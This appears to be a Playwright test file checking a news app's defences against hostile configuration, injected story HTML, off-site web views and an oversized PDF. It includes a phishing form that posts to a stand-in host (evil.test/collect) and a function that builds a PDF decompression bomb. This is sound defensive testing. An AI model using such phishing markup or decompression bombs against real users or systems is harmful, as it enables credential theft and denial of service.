import zlib from 'node:zlib';

import { expectNoSeriousA11y } from '../a11y';
import {
  answerAds,
  expect,
  recordEvilSite,
  saveScreenshot,
  setPageDevApiState,
  test,
} from '../fixtures';
import { openFeed } from './feedPages';
import { CODE_STORY, DOCUMENT_PATH, LIVE_STORY, openLocalStory, VIDEO_STORY } from './storyPages';

// What the app does with what others control: served configuration, a story's HTML, documents,
// and the addresses its web view is sent to.

test('service addresses the flag service moves to another host are not followed', async ({
  page,
}) => {
  const evil = 'https://evil.test';
  await setPageDevApiState(page, {
    flags: {
      weatherZipcodeService: evil,
      watchBaseUrl: { v1: evil, v2: `${evil}/v2/watch`, mediaV2: `${evil}/renderer/` },
      assetsBaseUrl: `${evil}/assets`,
      apiImageHost: evil,
      adServiceBaseUrl: `${evil}/`,
    },
  });
  const asked = await recordEvilSite(page);
  await answerAds(page);
  await openLocalStory(page, LIVE_STORY);
  // The live stream's still comes from the content platform's image host.
  const still = page.getByTestId('LiveStreamEmbed/still').first();
  await still.scrollIntoViewIfNeeded();
  await expect(still).toBeVisible();
  await page.goBack();

  // The tab art comes from the graphics store; the Watch sections from the Watch service.
  const watch = page.getByTestId('WatchScreenNavBtn');
  await expect(watch.locator('svg').first()).toBeVisible();
  await watch.click();
  await expect(watch).toHaveAttribute('aria-selected', 'true');
  await expect(page.getByTestId('big-video-card-0').first()).toBeVisible({ timeout: 30_000 });

  // A typed place name goes to the city look-up.
  const weather = page.getByTestId('WeatherScreenNavBtn');
  await weather.click();
  await expect(weather).toHaveAttribute('aria-selected', 'true');
  await page.getByTestId('weather-location-box').click();
  await page.getByTestId('weather-search-screen').getByLabel('Search Field').fill('Seat');
  await expect(page.getByRole('button', { name: 'Seattle, WA' })).toBeVisible();

  expect(asked).toEqual([]);
});

test('the page host opened on its own is apart from the app’s origin and storage', async ({
  page,
}) => {
  await openFeed(page);
  await page.evaluate(() => window.localStorage.setItem('probe', 'the app’s'));
  await page.goto('/frame.html');
  const seen = await page.evaluate(() => {
    try {
      return window.localStorage.getItem('probe');
    } catch {
      return 'no storage';
    }
  });
  expect(seen).toBe('no storage');
  expect(await page.evaluate(() => window.origin)).toBe('null');
});

// A piece of HTML in a story that draws another site's sign-in inside the app.
const LOOK_ALIKE =
  '<form action="https://evil.test/collect"><h2>Sign in to keep reading</h2>' +
  '<iframe src="https://evil.test/sign-in" title="Sign in"></iframe>' +
  '<img src="https://evil.test/pixel.png" alt=""></form>';

test("a story's HTML can frame and load nothing off the station's hosts", async ({
  page,
  expectConsoleError,
}) => {
  expectConsoleError(
    /^Framing 'https:\/\/evil\.test\/' violates the following Content Security Policy directive: "frame-src https:\/\/xqagnews\.com /,
    /^Loading the image 'https:\/\/evil\.test\/pixel\.png' violates the following Content Security Policy directive: "img-src data: https:\/\/xqagnews\.com /,
  );
  const asked = await recordEvilSite(page);
  await page.route(/\/story\/[A-Za-z0-9_-]+$/, async (route) => {
    const answer = await route.fetch();
    const body = await answer.json();
    const embed = `{qv-embed data-embed-type="code" data-embed-file="${encodeURIComponent(LOOK_ALIKE)}"}{/qv-embed}`;
    body.data[0].richText = `${embed}${body.data[0].richText}`;
    await route.fulfill({ response: answer, json: body });
  });
  await openLocalStory(page, CODE_STORY);
  const embed = page.getByTestId('story-embed-code').first();
  await embed.scrollIntoViewIfNeeded();
  const frame = embed.locator('iframe').contentFrame();
  await expect(frame.getByRole('heading', { name: 'Sign in to keep reading' })).toBeVisible();
  // The blocked frame is the browser's error page inside the embed, never the other site.
  await expect(frame.locator('iframe[title="Sign in"]')).toBeAttached();
  await expect(frame.frameLocator('iframe[title="Sign in"]').getByText('Phished')).toHaveCount(0);
  expect(asked).toEqual([]);
});

test('another site’s address in the web view offers the browser, and a tap opens it there', async ({
  page,
  context,
}) => {
  // For the browser's new tab too.
  await context.route('https://example.org/**', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: '<h1>Other site</h1>' }),
  );
  // The station's explore data sends its contact page to another site.
  await page.route('**/v2/navigation/**', async (route) => {
    const answer = await route.fetch();
    const body = await answer.json();
    const station = body.sections.find((entry: { name: string }) => entry.name === 'station');
    station.sections[0].url = 'https://example.org/contact';
    await route.fulfill({ response: answer, json: body });
  });
  await openFeed(page);
  await page.getByTestId('Menu').click();
  await page.getByTestId('explore-screen').getByText('Contact Us', { exact: true }).click();
  const notice = page.getByTestId('webview-off-site');
  await expect(
    notice.getByRole('heading', { name: 'This page opens in your browser' }),
  ).toBeVisible();
  await expect(notice.getByTestId('webview-off-site/host')).toHaveText(
    'The app shows only the station’s own pages; this one is on example.org.',
  );
  await expect(page.locator('iframe[data-testid="webview"]')).toHaveCount(0);
  await saveScreenshot(page, 'webview-off-site');
  await expectNoSeriousA11y(page, 'web view of another site');

  const opened = context.waitForEvent('page');
  await notice.getByRole('button', { name: 'OPEN IN BROWSER' }).click();
  const tab = await opened;
  await expect(tab.getByRole('heading', { name: 'Other site' })).toBeVisible();
  expect(tab.url()).toBe('https://example.org/contact');
  await tab.close();
});

/** A one-page document whose page content is packed small and decodes to 150 MB. */
function packedDocument(): Buffer {
  const content = zlib.deflateSync(Buffer.alloc(150 * 1024 * 1024, 0x20), { level: 9 });
  const head =
    '%PDF-1.7\n1 0 obj\n<< /Type /Catalog /Pages 2 0 R >>\nendobj\n' +
    '2 0 obj\n<< /Type /Pages /Kids [3 0 R] /Count 1 >>\nendobj\n' +
    '3 0 obj\n<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R >>\nendobj\n' +
    `4 0 obj\n<< /Length ${content.length} /Filter /FlateDecode >>\nstream\n`;
  const tail = '\nendstream\nendobj\ntrailer\n<< /Root 1 0 R >>\n%%EOF\n';
  return Buffer.concat([Buffer.from(head, 'latin1'), content, Buffer.from(tail, 'latin1')]);
}

test('a document is fetched only near the screen, and one past its bounds is not drawn but opens on a tap', async ({
  page,
  context,
}) => {
  const document = `${process.env.E2E_API_URL}${DOCUMENT_PATH}`;
  const fetched: string[] = [];
  const file = packedDocument();
  await page.route(document, (route) => {
    fetched.push(route.request().url());
    return route.fulfill({
      status: 200,
      contentType: 'application/pdf',
      headers: { 'Access-Control-Allow-Origin': '*' },
      body: file,
    });
  });
  await openLocalStory(page, VIDEO_STORY);
  const pdf = page.getByTestId('PdfEmbed');
  await expect(pdf.getByTestId('PdfEmbed/waiting')).toBeAttached();
  expect(fetched).toEqual([]);

  await pdf.scrollIntoViewIfNeeded();
  const viewer = pdf.getByTestId('PdfEmbed/viewer');
  await expect(viewer.getByTestId('PdfEmbed/viewer/failed')).toHaveText(
    'The document cannot be shown here. Tap to open it.',
    { timeout: 20_000 },
  );
  expect(fetched).toEqual([document]);
  await expect(viewer.locator('canvas')).toHaveCount(0);

  const opened = context.waitForEvent('page');
  await viewer.getByTestId('PdfEmbed/viewer/open').click();
  const tab = await opened;
  expect(tab.url()).toBe(document);
  await tab.close();
});
